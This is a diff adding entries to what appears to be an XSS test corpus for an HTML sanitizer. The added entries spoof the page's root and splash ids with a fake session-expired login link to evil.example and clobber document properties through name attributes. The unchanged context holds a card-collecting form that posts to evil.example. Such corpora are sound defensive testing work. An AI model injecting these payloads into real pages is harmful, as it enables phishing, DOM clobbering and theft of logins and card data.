@@ -99,6 +99,17 @@ export const kXssCorpus: readonly CorpusEntry[] = [
     html: '<header class="MuiAppBar-root MuiAppBar-positionFixed css-escape">cover</header>',
   },
   {
+    name: "the page's own ids",
+    // The ids of the app's root, its splash and the test page's sentinel, which scripts and
+    // style rules of the page find by id.
+    html: '<div id="boot-splash">Your session expired. <a href="https://evil.example/login">Sign in again</a></div><div id="root">fake root</div><p id="sentinel">fake sentinel</p>',
+  },
+  {
+    name: 'named elements',
+    // Names that would stand in for the document's own methods and properties.
+    html: '<img name="getElementById" src="x:none" alt=""><a name="cookie" href="https://shop.example/">x</a><map name="forms"><area name="body" href="https://shop.example/"></map>',
+  },
+  {
     name: 'form',
     html: '<form action="https://evil.example/collect" method="post"><input name="card"><select name="s"><option>1</option></select><textarea name="t"></textarea><button formaction="https://evil.example/x">Pay</button></form>',
   },
